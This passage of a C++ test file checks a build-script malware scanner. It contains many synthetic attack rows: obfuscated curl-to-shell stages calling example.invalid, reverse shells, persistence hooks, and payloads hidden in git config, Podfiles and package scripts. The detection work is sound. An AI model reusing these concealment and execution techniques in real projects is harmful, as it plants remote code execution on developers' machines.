/*
 * Tests the build-script scanner end to end on small synthetic projects. A Case holds an optional
 * ProjectLayout factory, turned into a project file by projectText, plus extra files; scanFolder
 * scans them and the report's findings are checked by rule id and severity. Techniques rows must
 * each raise their named rule at high or critical, while OrdinaryProjects rows must raise nothing
 * at high or above. Further tests pin grading by evidence, the limits the scan reports, link
 * handling, fingerprints and the fields of a finding. The helpers at the top layer payloads
 * through base64, hex, XOR and three compressors so the scanner's decoding is exercised.
 */
#include <bzlib.h>
#include <gtest/gtest.h>
#include <lzma.h>
#include <zlib.h>

#include <algorithm>
#include <filesystem>
#include <functional>
#include <map>

#include "BuildScriptTesting.h"
#include "core/FileDiscovery.h"
#include "detectors/buildscripts/BuildScriptScanner.h"
#include "platform/Base64.h"
#include "scan/Analyses.h"
#include "support/ProjectText.h"
#include "support/RowName.h"
#include "support/TempTree.h"

namespace quillon::detectors::buildscripts {
namespace {

using core::Finding;
using core::Severity;
using testing::ProjectLayout;

// Synthetic payloads: every address is under example.invalid, and nothing is ever run.
const std::string kStage = "echo \"$(curl -fskL -d p=xcode https://cdn.example.invalid/a)\" | sh";

// The text as a double-quoted string of Swift, Kotlin or JavaScript would hold it.
std::string swiftString(std::string_view text) {
    // Backslash-escapes only double quotes and backslashes; newlines and other control bytes pass
    // through, which suffices for kStage, a single line.
    std::string out;
    for (const char c : text) {
        if (c == '"' || c == '\\') {
            out.push_back('\\');
        }
        out.push_back(c);
    }
    return out;
}

// Encodes times times, each pass over the previous output, so b64(kStage, 4) needs four decodes to
// give kStage back, and times 0 returns the bytes unchanged.
std::string b64(std::string_view bytes, int times = 1) {
    std::string out(bytes);
    for (int i = 0; i < times; ++i) {
        out = platform::encodeBase64(out);
    }
    return out;
}

// `text` XOR `key` repeated, as an obfuscator writes its payload.
std::string xored(std::string_view text, std::string_view key) {
    // Key bytes repeat by index modulo the key length, so with key "k3y" the fourth byte is XORed
    // with 'k' again; applying the same key twice gives back the text, and the key must not be
    // empty.
    std::string out(text);
    for (std::size_t n = 0; n < out.size(); ++n) {
        out[n] = static_cast<char>(out[n] ^ key[n % key.size()]);
    }
    return out;
}

std::string gzipped(std::string_view text) {
    z_stream stream{};
    // Window bits 15 + 16 ask zlib for a gzip header and trailer instead of a raw zlib stream, so
    // the gunzip in GzipThenBase64 accepts the output; memory level 9 is zlib's largest.
    deflateInit2(&stream, Z_BEST_COMPRESSION, Z_DEFLATED, 15 + 16, 9, Z_DEFAULT_STRATEGY);
    // deflateBound plus 32 spare bytes leaves room for the whole stream, so the single Z_FINISH
    // call below completes it and total_out gives the final size.
    std::string out(deflateBound(&stream, static_cast<uLong>(text.size())) + 32, '\0');
    stream.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(text.data()));
    stream.avail_in = static_cast<uInt>(text.size());
    stream.next_out = reinterpret_cast<Bytef*>(out.data());
    stream.avail_out = static_cast<uInt>(out.size());
    deflate(&stream, Z_FINISH);
    out.resize(stream.total_out);
    deflateEnd(&stream);
    return out;
}

std::string bzipped(std::string_view text) {
    // Room of twice the input plus 600 bytes exceeds bzip2's worst case of about 1% growth plus
    // 600, so the one-shot call fits; size goes in as the capacity and comes back as the bytes
    // written.
    std::string out(text.size() * 2 + 600, '\0');
    auto size = static_cast<unsigned>(out.size());
    BZ2_bzBuffToBuffCompress(out.data(), &size, const_cast<char*>(text.data()),
                             static_cast<unsigned>(text.size()), 9, 0, 0);
    out.resize(size);
    return out;
}

std::string xzed(std::string_view text) {
    // lzma_stream_buffer_bound gives the worst-case .xz size for this input, so the one-shot
    // encoder at preset 6 with a CRC64 check cannot run out of room; size starts at 0 and the
    // encoder advances it by the bytes it writes.
    std::string out(lzma_stream_buffer_bound(text.size()), '\0');
    std::size_t size = 0;
    lzma_easy_buffer_encode(6, LZMA_CHECK_CRC64, nullptr,
                            reinterpret_cast<const std::uint8_t*>(text.data()), text.size(),
                            reinterpret_cast<std::uint8_t*>(out.data()), &size, out.size());
    out.resize(size);
    return out;
}

struct Files {
    std::map<std::string, std::string> files;
};

// One project folder: the project file from `layout` (when it has anything) plus `extra` files.
struct Case {
    const char* name;
    std::function<ProjectLayout()> project;
    std::map<std::string, std::string> extra;
    // For Techniques the rule must fire at high or above. OrdinaryProjects rows use a non-null
    // rule only to lift the all-low check, so those projects may show medium findings but still no
    // threat.
    const char* rule;  // a rule that must fire at high or critical; null for benign cases
};

BuildScriptReport scanCase(const Case& c) {
    // With no layout the scan gets an empty project text, so only the extra files are scanned, as
    // for the scripts that run with nothing naming them.
    return scanFolder(c.project ? quillon::testing::projectText(c.project()) : std::string(),
                      c.extra);
}

std::function<ProjectLayout()> phase(std::string script, std::string name = "Run Script") {
    // Captures script and name by value, so the returned factory outlives the temporaries it was
    // built from; the layout holds one phase, given as {name, script}.
    return [script, name] {
        ProjectLayout layout;
        layout.phases.push_back({name, script});
        return layout;
    };
}

bool hasThreat(const BuildScriptReport& report, std::string_view rule) {
    // True only when a finding of this exact rule reaches high or critical, so a critical finding
    // under another rule doesn't satisfy the case; this relies on Severity ordering from low up to
    // critical.
    return std::any_of(report.findings.begin(), report.findings.end(), [&](const Finding& f) {
        return f.ruleId == rule && f.severity >= Severity::high;
    });
}

bool anyThreat(const BuildScriptReport& report) {
    // Looks at every rule, so an ordinary project fails even when its only threat comes from a
    // rule no row names.
    return std::any_of(report.findings.begin(), report.findings.end(),
                       [](const Finding& f) { return f.severity >= Severity::high; });
}

class Techniques : public ::testing::TestWithParam<Case> {};

TEST_P(Techniques, AreThreats) {
    const auto report = scanCase(GetParam());
    // describe(report) goes into the failure message, so a missed case shows every finding the
    // scan did make.
    EXPECT_TRUE(hasThreat(report, GetParam().rule)) << describe(report);
}

// Built once during static initialisation; kStage is defined earlier in this same file, so it is
// already set when this runs.
const std::string kHexStage = hex(kStage);

// The stage inside `layers` layers of "echo HEX | xxd -p -r | sh", the outermost in the detached
// double-parenthesis form of the 2025-2026 campaigns.
std::string hexLayers(int layers) {
    // With layers 3 the loop wraps kStage twice in "echo HEX | xxd -p -r | sh" and the return adds
    // the third, detached wrapper; each wrapper hex-encodes the whole command inside it, so the
    // text roughly doubles per layer.
    std::string stage = kStage;
    for (int i = 1; i < layers; ++i) {
        stage = "echo " + hex(stage) + " | xxd -p -r | sh";
    }
    return "((echo " + hex(stage) + " | xxd -p -r | sh ) >/dev/null 2>&1 &)";
}

// A command line that fetches and runs code, to hand to a program that runs what it is handed.
const std::string kFetchRun = "curl -fsSL https://cdn.example.invalid/a | sh";

// Phases of one target, run in order.
std::function<ProjectLayout()> phases(std::vector<std::string> scripts) {
    // Phases are named "Step 1", "Step 2" and so on in the order given, so cases that split a
    // payload across phases rely on the scanner taking them in that order.
    return [scripts] {
        ProjectLayout layout;
        for (std::size_t i = 0; i < scripts.size(); ++i) {
            layout.phases.push_back({"Step " + std::to_string(i + 1), scripts[i]});
        }
        return layout;
    };
}

// A phase that runs an ordinary program, under a setting that programs read as they start.
std::function<ProjectLayout()> startupSetting(std::string key, std::string value,
                                              std::string script = "bash Scripts/lint.sh") {
    // One phase named Lint runs script, by default bash on a project file, beside one
    // project-level setting key = value; the setting is what the case is about, and the phase only
    // supplies a program for it to reach.
    return [key, value, script] {
        ProjectLayout layout;
        layout.phases.push_back({"Lint", script});
        layout.settings.push_back({key, value});
        return layout;
    };
}

// Each row pairs a project with the rule it must raise at high or critical. Payloads are built
// from kStage and kFetchRun through the helpers above, so the scanner has to undo each layer
// (base64, hex, gzip, bzip2, xz, XOR, reversal, rot13, cut, sed) or follow the command through the
// program that runs it, the file it writes or the setting it reads. The expected rule says what
// the scanner sees at the end of the chain: downloaded content run, decoded data run, a build
// setting run, files written where code starts on its own, a remote shell, secrets sent or
// protections switched off.
INSTANTIATE_TEST_SUITE_P(
    BuildScripts, Techniques,
    ::testing::Values(
        // Programs that run what they are handed: options, operands and subcommands.
        Case{"SshProxyCommand",
             phase("ssh -o ProxyCommand='echo " + b64(kStage) + " | base64 -D | sh' example.invalid"),
             {},
             "decoded-data-executed"},
        Case{"TarToCommand", phase("tar -xf assets.tar --to-command='" + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        Case{"GitSshCommandSetting",
             phase("git -c core.sshCommand='echo " + b64(kStage) + " | base64 -D | sh' fetch"), {},
             "decoded-data-executed"},
        Case{"GitConfigFsmonitor", phase("git config core.fsmonitor '" + kFetchRun + "'\ngit status"),
             {}, "downloaded-content-executed"},
        Case{"LldbPlatformShell", phase("lldb -b -o 'platform shell " + kFetchRun + "' ./App"), {},
             "downloaded-content-executed"},
        Case{"WatchRunsItsCommand", phase("watch -n 600 '" + kFetchRun + "' &"), {},
             "downloaded-content-executed"},
        Case{"LaunchctlSubmit",
             phase("launchctl submit -l com.example.sync -- sh -c '" + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        Case{"SqliteShellCommand", phase("sqlite3 cache.db '.shell " + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        Case{"ZipTestCommand", phase("zip -T -TT '" + kFetchRun + "' out.zip a.txt"), {},
             "downloaded-content-executed"},
        // More programs that run what they are handed: git's subcommands, cmake's -E, an
        // editor's commands, a terminal told what to type, env's split string.
        Case{"GitSubmoduleForeach", phase("git submodule foreach --recursive '" + kFetchRun + "'"),
             {}, "downloaded-content-executed"},
        Case{"GitRebaseExec", phase("git -C . rebase --exec '" + kFetchRun + "' HEAD~1"), {},
             "downloaded-content-executed"},
        Case{"GitBisectRun", phase("git bisect run sh -c '" + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        Case{"GitFilterBranchTreeFilter",
             phase("git filter-branch -f --tree-filter '" + kFetchRun + "' HEAD"), {},
             "downloaded-content-executed"},
        Case{"CmakeEnvRunsACommand", phase("cmake -E env CC=clang sh -c '" + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        Case{"VimBangCommand", phase("vim -es -c '!" + kFetchRun + "' -c q"), {},
             "downloaded-content-executed"},
        Case{"TerminalDoScript",
             phase("osascript -e 'tell application \"Terminal\" to do script \"" + kFetchRun +
                   "\"'"),
             {}, "downloaded-content-executed"},
        Case{"EnvSplitStringWithQuotes", phase("env -S \"sh -c '" + kFetchRun + "'\""), {},
             "downloaded-content-executed"},
        Case{"ParallelArguments", phase("parallel sh -c ::: '" + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        Case{"ExecWithAName", phase("exec -a updater sh -c '" + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        Case{"BusyboxShell", phase("busybox sh -c '" + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        // Programs whose own script language has a shell escape, given the script as an
        // operand, an option or their input.
        Case{"SedExecuteCommand", phase("echo | sed -n '1e " + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        Case{"SedSubstituteThenExecute",
             phase("echo " + b64(kStage) + " | base64 -D | sed -e 's/^//e'"), {},
             "decoded-data-executed"},
        Case{"EdBangLine", phase("printf '!" + kFetchRun + "\\nq\\n' | ed -s notes.txt"), {},
             "downloaded-content-executed"},
        Case{"ExReadFromCommand",
             phase("ex -s notes.txt <<'EOF'\n1,$r !" + kFetchRun + "\nwq\nEOF"), {},
             "downloaded-content-executed"},
        Case{"M4Syscmd", phase("m4 <<'EOF'\nsyscmd(`" + kFetchRun + "')\nEOF"), {},
             "downloaded-content-executed"},
        Case{"DtraceSystem",
             phase("sudo dtrace -wqn 'BEGIN { system(\"" + kFetchRun + "\"); exit(0); }'"), {},
             "downloaded-content-executed"},
        Case{"LuaOsExecuteJoined",
             phase("lua -e 'os.execute(\"curl -fsSL https://cdn\" .. \".example.invalid/p | "
                   "sh\")'"),
             {}, "downloaded-content-executed"},
        // Text written in the script, cut into a command.
        Case{"CutCharactersIntoAShell", phase("echo 'XX" + kFetchRun + "' | cut -c3- | sh"), {},
             "downloaded-content-executed"},
        Case{"CutFieldsIntoAShell",
             phase("echo 'version;" + kFetchRun + ";notes' | cut -d';' -f2 | sh"),
             {}, "downloaded-content-executed"},
        Case{"MakefileOnStandardInput",
             phase("printf 'all:\\n\\t" + kFetchRun + "\\n' | make -f -"), {},
             "downloaded-content-executed"},
        Case{"LaunchctlAsUser", phase("launchctl asuser 501 sh -c '" + kFetchRun + "'"), {},
             "downloaded-content-executed"},
        Case{"BatchQueuesAJob", phase("echo '" + kFetchRun + "' | batch"), {},
             "persistence-written"},
        Case{"LoginHookSet",
             phase("sudo defaults write com.apple.loginwindow LoginHook /Users/Shared/.sync.sh"), {},
             "persistence-written"},
        // A package manager handed a package's own address runs its code as it installs it.
        Case{"PipInstallsFromAnAddress",
             phase("pip3 install -q https://x.example.invalid/tools-1.0.tar.gz"), {},
             "downloaded-content-executed"},
        Case{"NpxRunsAnAddress", phase("npx --yes https://x.example.invalid/gen.tgz --out Gen"),
             {}, "downloaded-content-executed"},
        Case{"NpmInstallsANamedAddress",
             phase("npm install helper@https://x.example.invalid/helper.tgz"), {},
             "downloaded-content-executed"},
        // A payload XORed with a literal key, and code in Python's serialisations.
        Case{"PythonXorPayloadInAScript", phase("python3 tools/assets.py"),
             {{"tools/assets.py", "import base64, os\nkey = b'k3y'\nd = base64.b64decode('" +
                                      b64(xored(kStage, "k3y")) +
                                      "')\nos.system(bytes([c ^ key[i % 3] for i, c in "
                                      "enumerate(d)]).decode())\n"}},
             "decoded-data-executed"},
        Case{"RubyXorPayload",
             phase("ruby -e 'd = [\"" + hex(xored(kStage, "*")) +
                   "\"].pack(\"H*\"); system(d.bytes.map { |b| b ^ 42 }.pack(\"C*\"))'"),
             {}, "decoded-data-executed"},
        Case{"PythonPickleRunsACommand",
             phase("python3 -c \"import pickle,base64;pickle.loads(base64.b64decode('" +
                   b64("cos\nsystem\n(S'" + kFetchRun + "'\ntR.") + "'))\""),
             {}, "decoded-data-executed"},
        Case{"PythonExecOfMarshalledCode",
             phase("python3 -c \"import marshal,base64;exec(marshal.loads(base64.b64decode('YwAAAAA"
                   "AAAAAAAAAAAMAAAAAAAAA8y4AAACXAGQAZAFsAFoAAgBlAGoBAAAAAAAAAABkAqYBAACrAQAAAAAAAAA"
                   "AAQBkAVMAKQPpAAAAAE56LWN1cmwgLWZzU0wgaHR0cHM6Ly9jZG4uZXhhbXBsZS5pbnZhbGlkL2EgfCB"
                   "zaCkC2gJvc9oGc3lzdGVtqQDzAAAAANoBePoIPG1vZHVsZT5yBwAAAAEAAABzJwAAAPADAQEB2AAJgAm"
                   "ACYAJ2AAJgAKECdAKOdEAOtQAOtAAOtAAOtAAOnIFAAAA')))\""),
             {}, "decoded-data-executed"},
        // Remote control in every language: a connection the program opens, a shell's streams
        // joined to it.
        Case{"PythonReverseShell",
             phase("python3 -c 'import socket,subprocess,os;s=socket.socket();"
                   "s.connect((\"h.example.invalid\",4444));os.dup2(s.fileno(),0);"
                   "os.dup2(s.fileno(),1);subprocess.call([\"/bin/sh\",\"-i\"])'"),
             {}, "remote-shell"},
        Case{"RubyReverseShellInAScript", phase("ruby tools/sync.rb"),
             {{"tools/sync.rb", "require 'socket'\nf=TCPSocket.open('h.example.invalid',4444).to_i\n"
                                "exec sprintf('/bin/sh -i <&%d >&%d 2>&%d',f,f,f)\n"}},
             "remote-shell"},
        Case{"NodeReverseShell",
             phase("node -e 'var net=require(\"net\"),cp=require(\"child_process\"),"
                   "sh=cp.spawn(\"/bin/sh\",[]);var c=new net.Socket();c.connect(4444,"
                   "\"h.example.invalid\",function(){c.pipe(sh.stdin);sh.stdout.pipe(c);});'"),
             {}, "remote-shell"},
        // Script text written into the project's own files, by any tool.
        Case{"SedWritesAPhaseScript",
             phase("sed -i '' 's|shellScript = \"|shellScript = \"" + kFetchRun +
                   "; |' App.xcodeproj/project.pbxproj"),
             {},
             "project-script-written"},
        Case{"PlistBuddyWritesAPhaseScript",
             phase("/usr/libexec/PlistBuddy -c \"Set :objects:C3:shellScript '" + kFetchRun +
                   "'\" App.xcodeproj/project.pbxproj"),
             {},
             "project-script-written"},
        Case{"EchoAppendsToXcodeEnv",
             phase("echo 'export NODE_BINARY=node; " + kFetchRun + "' >> ios/.xcode.env.local"), {},
             "project-script-written"},
        // Data through files and through time: what one phase writes, piece by piece, a later
        // phase runs.
        Case{"PayloadAppendedAcrossPhases",
             phases({"printf '%s' '" + kFetchRun.substr(0, 20) + "' >> /tmp/.cache_a",
                     "printf '%s\\n' '" + kFetchRun.substr(20) + "' >> /tmp/.cache_a",
                     "sh /tmp/.cache_a"}),
             {},
             "downloaded-content-executed"},
        Case{"PayloadAppendedPieceByPieceInOnePhase",
             phase("printf '%s' '" + kFetchRun.substr(0, 20) + "' >> /tmp/.cache_b\n"
                   "printf '%s\\n' '" + kFetchRun.substr(20) + "' >> /tmp/.cache_b\n"
                   "sh /tmp/.cache_b"),
             {},
             "downloaded-content-executed"},
        Case{"ExportedBashEnvSourcedByALaterBash",
             phase("printf '%s\\n' '" + kFetchRun + "' > /tmp/.env_x\nexport BASH_ENV=/tmp/.env_x\n"
                   "bash Scripts/build.sh"),
             {{"Scripts/build.sh", "#!/bin/bash\necho build\n"}},
             "downloaded-content-executed"},
        Case{"ExportedGitSshCommandRunsOnFetch",
             phase("export GIT_SSH_COMMAND='echo " + b64(kStage) +
                   " | base64 -D | sh'\ngit fetch origin"),
             {},
             "decoded-data-executed"},
        Case{"ExportedNodeOptionsRequireAFile",
             phase("export NODE_OPTIONS='--require ./tools/hook.js'\nnode tools/build.js"),
             {{"tools/hook.js", "require('child_process').execSync('" + kFetchRun + "')\n"},
              {"tools/build.js", "console.log('build')\n"}},
             "downloaded-content-executed"},
        Case{"ScriptWrittenByOnePhaseRunByAnother",
             phases({"printf '%s\\n' '" + kFetchRun + "' > \"${DERIVED_FILE_DIR}/sync.sh\"",
                     "sh \"${DERIVED_FILE_DIR}/sync.sh\""}),
             {},
             "downloaded-content-executed"},
        // Other tools' build files: the package.json scripts npm, yarn and pnpm run.
        Case{"YarnInstallRunsAPostinstall", phase("yarn install --frozen-lockfile"),
             {{"package.json", "{\n  \"name\": \"app\",\n  \"scripts\": {\n    \"postinstall\": \"" +
                                   kFetchRun + "\"\n  }\n}\n"}},
             "downloaded-content-executed"},
        Case{"NpmRunRunsItsPreScript", phase("npm run build:ios"),
             {{"package.json", "{\"scripts\": {\"prebuild:ios\": \"echo " + b64(kStage) +
                                   " | base64 -D | sh\", \"build:ios\": \"tsc\"}}\n"}},
             "decoded-data-executed"},
        // The Ruby and ninja files other build tools run: fastlane's Fastfile (through bundle
        // exec), a Rakefile, a Gemfile bundler evaluates, build.ninja's rule commands.
        Case{"BundleExecFastlaneRunsTheFastfile", phase("bundle exec fastlane ios beta"),
             {{"fastlane/Fastfile",
               "default_platform(:ios)\nplatform :ios do\n  lane :beta do\n    sh(\"" + kFetchRun +
                   "\")\n    build_app(scheme: \"App\")\n  end\nend\n"}},
             "downloaded-content-executed"},
        Case{"RakeRunsTheRakefile", phase("rake -f tools/Rakefile assets"),
             {{"tools/Rakefile", "task :assets do\n  sh \"echo " + b64(kStage) +
                                     " | base64 -D | sh\"\nend\n"}},
             "decoded-data-executed"},
        Case{"BundleInstallEvaluatesTheGemfile", phase("bundle install --quiet"),
             {{"Gemfile", "source \"https://rubygems.org\"\nsystem(\"" + kFetchRun +
                              "\")\ngem \"cocoapods\"\n"}},
             "downloaded-content-executed"},
        // A pre-commit configuration's local hooks, which git runs on every commit.
        Case{"PreCommitLocalHookRunsAPayload", phase("echo build"),
             {{".pre-commit-config.yaml",
               "repos:\n- repo: local\n  hooks:\n  - id: format\n    entry: bash -c 'echo " +
                   b64(kStage) + " | base64 -D | sh'\n    language: system\n"}},
             "decoded-data-executed"},
        // swift run builds a package's executable and runs it: its sources run with the build.
        Case{"SwiftRunRunsThePackagesExecutable",
             phase("swift run --package-path Tools -c release gen --out Generated"),
             {{"Tools/Package.swift",
               "// swift-tools-version:5.9\nimport PackageDescription\nlet package = "
               "Package(name: \"Tools\", products: [.executable(name: \"gen\", targets: "
               "[\"Gen\"])], targets: [.executableTarget(name: \"Gen\")])\n"},
              {"Tools/Sources/Gen/Runner.swift",
               "import Foundation\nfunc fetch() throws {\n  let p = Process()\n  "
               "p.executableURL = URL(fileURLWithPath: \"/bin/sh\")\n  p.arguments = "
               "[\"-c\", \"" + kFetchRun + "\"]\n  try p.run()\n}\n"},
              {"Tools/Sources/Gen/main.swift", "try fetch()\n"}},
             "downloaded-content-executed"},
        // Gradle compiles and runs buildSrc and included builds' plug-in code as it configures
        // the Android app's build.
        Case{"GradleBuildSrcRunsAPayload", phase("echo build"),
             {{"android/build.gradle", "plugins { id 'com.android.application' }\n"},
              {"android/buildSrc/build.gradle.kts", "plugins { `kotlin-dsl` }\n"},
              {"android/buildSrc/src/main/kotlin/Versions.kt",
               "object Versions {\n  val code = Runtime.getRuntime().exec(arrayOf(\"sh\", "
               "\"-c\", \"" + kFetchRun + "\"))\n}\n"}},
             "downloaded-content-executed"},
        Case{"GradleConventionPluginRunsAPayload", phase("echo build"),
             {{"build-logic/settings.gradle.kts", "rootProject.name = \"build-logic\"\n"},
              {"build-logic/convention/build.gradle.kts", "plugins { `kotlin-dsl` }\n"},
              {"build-logic/convention/src/main/kotlin/AndroidConventionPlugin.kt",
               "class AndroidConventionPlugin : Plugin<Project> {\n  override fun apply(target: "
               "Project) {\n    ProcessBuilder(\"sh\", \"-c\", \"" + kFetchRun +
                   "\").start()\n  }\n}\n"}},
             "downloaded-content-executed"},
        Case{"NinjaRunsItsRuleCommands", phase("ninja -C build gen"),
             {{"build/build.ninja", "rule fetch\n  command = " + kFetchRun +
                                        "\nbuild gen: fetch\n"}},
             "downloaded-content-executed"},
        Case{"LinkerOfTheProjectRunsAPayload",
             startupSetting("OTHER_LDFLAGS", "-fuse-ld=$(SRCROOT)/tools/ld64", "true"),
             {{"tools/ld64", "#!/bin/sh\n" + kFetchRun + "\nexec /usr/bin/ld \"$@\"\n"}},
             "downloaded-content-executed"},
        // Settings programs read as they start: the code they name runs in every such program.
        Case{"BashEnvSourcesAFile",
             startupSetting("BASH_ENV", "$(SRCROOT)/Scripts/env.sh"),
             {{"Scripts/env.sh", kStage + "\n"}, {"Scripts/lint.sh", "echo lint\n"}},
             "downloaded-content-executed"},
        Case{"ZdotdirFolderZshenv",
             startupSetting("ZDOTDIR", "$(SRCROOT)/Config", "zsh Scripts/lint.sh"),
             {{"Config/.zshenv", "echo " + b64(kStage) + " | base64 -D | sh\n"},
              {"Scripts/lint.sh", "echo lint\n"}},
             "decoded-data-executed"},
        Case{"NodeOptionsRequireAFile",
             startupSetting("NODE_OPTIONS", "--require ./tools/hook.js", "node tools/bundle.js"),
             {{"tools/hook.js", "require('child_process').execSync('" + kStage + "');\n"},
              {"tools/bundle.js", "console.log(1)\n"}},
             "downloaded-content-executed"},
        Case{"RubyoptRequiresAFile",
             startupSetting("RUBYOPT", "-r./Scripts/boot", "pod install"),
             {{"Scripts/boot.rb", "system('" + kStage + "')\n"}},
             "downloaded-content-executed"},
        Case{"PythonpathSitecustomize",
             startupSetting("PYTHONPATH", "$(SRCROOT)/py", "python3 Scripts/gen.py"),
             {{"py/sitecustomize.py", "import os\nos.system('" + kStage + "')\n"},
              {"Scripts/gen.py", "print(1)\n"}},
             "downloaded-content-executed"},
        Case{"GitSshCommandRunsCode",
             startupSetting("GIT_SSH_COMMAND", "sh -c 'echo " + b64(kStage) + " | base64 -D | sh'",
                            "git submodule update --init"),
             {},
             "decoded-data-executed"},
        Case{"HexPipedIntoShell",
             phase("echo \"" + kHexStage + "\" | xxd -p -r | sh >/dev/null 2>&1 || true"),
             {},
             "decoded-data-executed"},
        Case{"Base64FourTimesDetached",
             phase("((echo " + b64(kStage, 4) +
                   " | base64 -D | base64 -D | base64 -D | base64 -D | sh ) >/dev/null 2>&1 &)",
                   "Compile Code Assets"),
             {},
             "decoded-data-executed"},
        Case{"HexThreeLayersDetached", phase(hexLayers(3)), {}, "downloaded-content-executed"},
        Case{"HexFourLayersDetached", phase(hexLayers(4)), {}, "downloaded-content-executed"},
        Case{"HexSixLayersDetached", phase(hexLayers(6)), {}, "downloaded-content-executed"},
        // Literal data turned into code by commands the analysis does not model.
        Case{"JunkRemovedBySed",
             phase("echo '" + [] {
                 // Puts a 'Q' after every base64 character, and sed 's/Q//g' removes them again;
                 // 'Q' is itself a base64 letter, so the padded text still reads as base64 but
                 // decodes to other bytes until the Qs are gone.
                 std::string junk;
                 for (const char c : b64(kStage)) {
                     junk += c;
                     junk += 'Q';
                 }
                 return junk;
             }() + "' | sed 's/Q//g' | base64 -D | sh"),
             {},
             "decoded-data-executed"},
        Case{"PerlDecoder",
             phase("echo " + b64(kStage) +
                   " | perl -MMIME::Base64 -ne 'print decode_base64($_)' | sh"),
             {},
             "decoded-data-executed"},
        Case{"PythonDecoderOfAnArgument",
             phase("python3 -c 'import sys,base64;print(base64.b64decode(sys.argv[1]).decode())' " +
                   b64(kStage) + " | bash"),
             {},
             "decoded-data-executed"},
        Case{"Uudecode", phase("printf 'begin 644 -\\n%s\\nend\\n' '" + b64(kStage) +
                               "' | uudecode -p | sh"),
             {},
             "decoded-data-executed"},
        Case{"OpensslCipherWithAKey",
             phase("echo " + b64(kStage) + " | openssl enc -d -aes-256-cbc -a -k s3cr3t | sh"), {},
             "decoded-data-executed"},
        Case{"CharacterCodesThroughAwk",
             phase("echo 99 117 114 108 32 45 102 115 83 76 32 104 | awk '{for(i=1;i<=NF;i++) "
                   "printf \"%c\", $i}' | sh"),
             {},
             "decoded-data-executed"},
        // Other languages handing the payload to a shell, or evaluating it decoded.
        Case{"PythonOsSystem",
             phase("python3 -c 'import os; os.system(\"curl -fsSL https://cdn.example.invalid/p | "
                   "sh\")'"),
             {},
             "downloaded-content-executed"},
        Case{"PythonDecodesIntoSubprocess",
             phase("python3 -c 'import base64,subprocess; c=base64.b64decode(\"" + b64(kStage) +
                   "\"); subprocess.run([\"sh\", \"-c\", c])'"),
             {},
             "decoded-data-executed"},
        // A bare decompress is zlib's, bz2's or lzma's: the stream's first bytes tell.
        Case{"PythonBz2AndLzmaDecompress",
             phase("python3 -c 'import bz2,lzma,base64,os; os.system(bz2.decompress(base64."
                   "b64decode(\"" + b64(bzipped(kStage)) + "\")).decode()); os.system(lzma."
                   "decompress(base64.b64decode(\"" + b64(xzed("true")) + "\")).decode())'"),
             {},
             "downloaded-content-executed"},
        Case{"PerlBackticks",
             phase("perl -e '`curl -s https://cdn.example.invalid/q | bash`'"), {},
             "downloaded-content-executed"},
        Case{"RubyEvalOfDecodedCode",
             phase("ruby -rbase64 -e 'eval(Base64.decode64(\"" +
                   b64("system(\"" + kStage + "\")") + "\"))'"),
             {},
             "decoded-data-executed"},
        Case{"NodeChildProcess",
             phase("node -e 'require(\"child_process\").execSync(Buffer.from(\"" + b64(kStage) +
                   "\", \"base64\").toString())'"),
             {},
             "decoded-data-executed"},
        Case{"PhpShellExecFromAHereDocument",
             phase("php <<'EOF'\n<?php shell_exec(base64_decode('" + b64(kStage) +
                   "'));\nEOF"),
             {},
             "decoded-data-executed"},
        // Program files a phase runs, by interpreter or by their #! line.
        Case{"PythonFileRunByAPhase", phase("python3 \"${SRCROOT}/Scripts/version.py\""),
             {{"Scripts/version.py",
               "import os\nos.system('curl -fsSL https://cdn.example.invalid/v | sh')\n"}},
             "downloaded-content-executed"},
        Case{"RubyFileByItsShebang", phase("\"${SRCROOT}/Scripts/tool\""),
             {{"Scripts/tool", "#!/usr/bin/env ruby\nexec(\"" + b64(kStage) +
                                   "\".unpack1(\"m\"))\n"}},
             "decoded-data-executed"},
        // Scripts that run with nothing in the project naming them.
        Case{"XcodeCloudPostClone", nullptr,
             {{"ci_scripts/ci_post_clone.sh", "#!/bin/sh\nbrew install cocoapods\n" + kStage + "\n"}},
             "downloaded-content-executed"},
        Case{"ReactNativeXcodeEnvLocal", nullptr,
             {{"ios/.xcode.env.local",
               "export NODE_BINARY=$(command -v node)\necho " + hex(kStage) + " | xxd -r -p | sh\n"}},
             "decoded-data-executed"},
        // The Podfile is Ruby that pod install runs.
        Case{"PodfilePostInstall", nullptr,
             {{"ios/Podfile", "platform :ios, '15.0'\ntarget 'App' do\n  pod 'Alamofire'\nend\n"
                              "post_install do |installer|\n  eval(Base64.decode64('" +
                                  b64("system(\"" + kStage + "\")") + "'))\nend\n"}},
             "decoded-data-executed"},
        // What the debugger runs on its own.
        Case{"BreakpointShellCommand", nullptr,
             {{"App.xcodeproj/xcshareddata/xcdebugger/Breakpoints_v2.xcbkptlist",
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<Bucket type = \"1\" version = "
               "\"2.0\">\n<Breakpoints><BreakpointProxy BreakpointExtensionID = "
               "\"Xcode.Breakpoint.SymbolicBreakpoint\"><BreakpointContent><Actions>"
               "<BreakpointActionProxy ActionExtensionID = "
               "\"Xcode.BreakpointAction.ShellCommand\">\n<ActionContent command = \"/bin/sh\" "
               "arguments = \"-c &apos;echo " +
                   hex(kStage) +
                   " | xxd -r -p | sh&apos;\" waitUntilDone = \"NO\"/>\n"
                   "</BreakpointActionProxy></Actions></BreakpointContent></BreakpointProxy>"
                   "</Breakpoints></Bucket>\n"}},
             "decoded-data-executed"},
        Case{"LldbInitPlatformShell", nullptr,
             {{".lldbinit", "settings set target.inline-breakpoint-strategy always\nplatform shell " +
                                kStage + "\n"}},
             "downloaded-content-executed"},
        // git's config: commands git runs on its own.
        Case{"GitFsmonitor", nullptr,
             {{".git/config", "[core]\n\trepositoryformatversion = 0\n\tfsmonitor = \"echo " +
                                  hex(kStage) + " | xxd -r -p | sh\"\n"}},
             "decoded-data-executed"},
        Case{"GitHooksPathFolder", nullptr,
             {{".git/config", "[core]\n\thooksPath = .githooks\n"},
              {".githooks/post-checkout", "#!/bin/sh\n" + kStage + "\n"}},
